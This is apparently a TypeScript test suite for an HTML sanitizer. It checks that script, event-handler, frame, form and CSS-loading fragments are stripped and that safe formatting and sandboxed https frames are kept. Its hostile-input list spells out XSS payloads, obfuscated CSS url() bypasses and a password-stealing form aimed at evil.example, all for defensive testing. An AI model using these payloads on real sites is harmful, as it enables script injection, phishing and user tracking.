import { FRAME_SANDBOX, OWN_ORIGIN_FRAME_SANDBOX, sanitizeHtml, styleLoadsResource } from './html-sanitizer';

/** Parses sanitized output so the checks look at elements, not at spelling. */
function parse(html: string): HTMLElement {
  const root = document.createElement('div');
  root.innerHTML = html;
  return root;
}

function hasScriptSurface(root: HTMLElement): string[] {
  const found: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    if (/^(script|iframe|frame|object|embed|style|base|link|meta)$/i.test(element.tagName)) found.push(element.tagName);
    if (/^(form|input|button|select|option|textarea|datalist)$/i.test(element.tagName)) found.push(element.tagName);
    for (const attribute of Array.from(element.attributes)) {
      if (/^on/i.test(attribute.name) || attribute.name === 'srcdoc') found.push(attribute.name);
      if (/^(formaction|form|action|background)$/i.test(attribute.name)) found.push(attribute.name);
      if (attribute.name === 'style' && /url|image|\\/i.test(attribute.value)) found.push(`style=${attribute.value}`);
      if (/^\s*(javascript|vbscript):/i.test(attribute.value)) found.push(`${attribute.name}=${attribute.value}`);
    }
  }
  return found;
}

const HOSTILE: [string, string][] = [
  ['a script element', '<p>a</p><script>window.hacked = 1</script>'],
  ['an event handler', '<img src="x.png" onerror="window.hacked = 1">'],
  ['a handler on a plain element', '<div onclick="window.hacked=1" onmouseover="x()">t</div>'],
  ['a javascript: link', '<a href="javascript:window.hacked=1">go</a>'],
  ['a javascript: link with blanks and case', '<a href=" JaVaScRiPt:window.hacked=1">go</a>'],
  ['an svg with a handler', '<svg><g onload="window.hacked=1"></g><script>x()</script></svg>'],
  ['an object', '<object data="https://evil.example/x.swf"></object>'],
  ['an embed', '<embed src="https://evil.example/x">'],
  ['an https frame', '<iframe src="https://evil.example/"></iframe>'],
  ['a frame with srcdoc', '<iframe srcdoc="<script>parent.hacked=1</script>"></iframe>'],
  ['a style element', '<style>body { display: none }</style><p>t</p>'],
  ['a base element', '<base href="https://evil.example/">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a form action', '<form action="javascript:window.hacked=1"><button>go</button></form>'],
  ['a form that posts a typed password elsewhere',
    '<form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="p"></label><button>Entrar</button></form>'],
  ['a control that submits on its own', '<button formaction="https://evil.example/" form="f">go</button><input type="image" src="x.png" formaction="https://evil.example/">'],
  ['a select and a text area', '<select name="s"><optgroup label="g"><option>1</option></optgroup></select><textarea name="t">t</textarea><datalist><option>x</option></datalist>'],
  ['a style that loads a tracking picture', '<p style="color:red; background:url(https://evil.example/t.png)">t</p>'],
  ['a style url() hidden by an escape', '<p style="background-image: u\\72 l(https://evil.example/t.png)">t</p>'],
  ['a style URL() in capitals after a comment', '<p style="/* x */ background: URL(\'https://evil.example/t.png\')">t</p>'],
  ['a style image-set()', '<div style="background-image: image-set(\'https://evil.example/t.png\' 1x)">t</div>'],
  ['a table background picture', '<table background="https://evil.example/t.png"><tr><td>t</td></tr></table>'],
  ['markup hidden in a comment trick', '<!--><img src=x onerror=window.hacked=1>-->'],
  ['a broken tag', '<img src=x onerror=window.hacked=1//'],
];

describe('sanitizeHtml', () => {
  it.each(HOSTILE)('drops %s', (_name, fragment) => {
    expect(hasScriptSurface(parse(sanitizeHtml(fragment)))).toEqual([]);
  });

  it.each(HOSTILE)('drops %s also where frames are allowed, frames aside', (_name, fragment) => {
    const root = parse(sanitizeHtml(fragment, true));
    const found = hasScriptSurface(root).filter((tag) => tag !== 'IFRAME');
    expect(found).toEqual([]);
    for (const frame of Array.from(root.querySelectorAll('iframe'))) {
      expect(frame.getAttribute('src')).toMatch(/^https:\/\//);
    }
  });

  it.each([
    ['color: red; text-align: center', false],
    ['font-family: "Source Sans", serif', false],
    ['background: URL(x.png)', true],
    ['background: \\75 rl(x.png)', true],
    ['background: u\\rl(x.png)', true],
    ['list-style: src("x.png")', true],
    ['background: -webkit-image-set("x.png" 1x)', true],
  ])('tells whether the style %j loads anything', (css, loads) => {
    expect(styleLoadsResource(css)).toBe(loads);
  });

  it('keeps the text of a dropped form, and the formatting of a style that loads nothing', () => {
    const root = parse(sanitizeHtml('<form><p style="font-weight:bold">Horário</p><button>Enviar</button></form>'));
    expect(root.querySelector('form, button')).toBeNull();
    expect(root.querySelector('p')?.getAttribute('style')).toBe('font-weight:bold');
    expect(root.textContent).toBe('HorárioEnviar');
  });

  it('keeps ordinary formatting, pictures and links, which open outside the app', () => {
    const root = parse(
      sanitizeHtml('<p style="text-align:center"><b>B</b> <img src="https://x/i.jpg" alt="i"> <a href="https://x">x</a></p>'),
    );
    expect(root.querySelector('p')?.getAttribute('style')).toBe('text-align:center');
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://x/i.jpg');
    const link = root.querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://x');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps https frames where frames are allowed, sandboxed, and drops every other frame', () => {
    const root = parse(
      sanitizeHtml(
        '<iframe src="https://player.example/1" width="560" height="315" allowfullscreen sandbox="allow-top-navigation"></iframe>' +
          '<iframe src="http://player.example/2"></iframe>' +
          '<iframe src="javascript:parent.hacked=1"></iframe>' +
          '<iframe></iframe>' +
          '<iframe src="//player.example/3"></iframe>',
        true,
      ),
    );
    const frames = Array.from(root.querySelectorAll('iframe'));
    expect(frames.map((frame) => frame.getAttribute('src'))).toEqual(['https://player.example/1']);
    expect(frames[0].getAttribute('sandbox')).toBe(FRAME_SANDBOX);
    expect(frames[0].getAttribute('height')).toBe('315');
    expect(frames[0].hasAttribute('allowfullscreen')).toBe(true);
  });

  it('resolves relative frame addresses against the page, and keeps own-origin frames out of the app', () => {
    const base = document.createElement('base');
    base.href = 'https://app.example/';
    document.head.append(base);
    try {
      const root = parse(
        sanitizeHtml('<iframe src="/embeds/hours.html"></iframe><iframe src="https://player.example/1"></iframe>', true),
      );
      expect(Array.from(root.querySelectorAll('iframe')).map((frame) => [frame.getAttribute('src'), frame.getAttribute('sandbox')])).toEqual([
        ['/embeds/hours.html', OWN_ORIGIN_FRAME_SANDBOX],
        ['https://player.example/1', FRAME_SANDBOX],
      ]);
    } finally {
      base.remove();
    }
    // On a plain http page an own-origin frame stays, without its origin; an http frame from elsewhere goes.
    const plain = parse(sanitizeHtml(`<iframe src="/embeds/hours.html"></iframe><iframe src="http://other.example/x"></iframe>`, true));
    expect(Array.from(plain.querySelectorAll('iframe')).map((frame) => [frame.getAttribute('src'), frame.getAttribute('sandbox')])).toEqual([
      ['/embeds/hours.html', OWN_ORIGIN_FRAME_SANDBOX],
    ]);
    expect(OWN_ORIGIN_FRAME_SANDBOX).not.toContain('allow-same-origin');
  });

  it('leaves the text-only profile unaffected by the frame profile', () => {
    sanitizeHtml('<iframe src="https://a.example/"></iframe>', true);
    expect(parse(sanitizeHtml('<iframe src="https://a.example/"></iframe>')).querySelector('iframe')).toBeNull();
  });
});
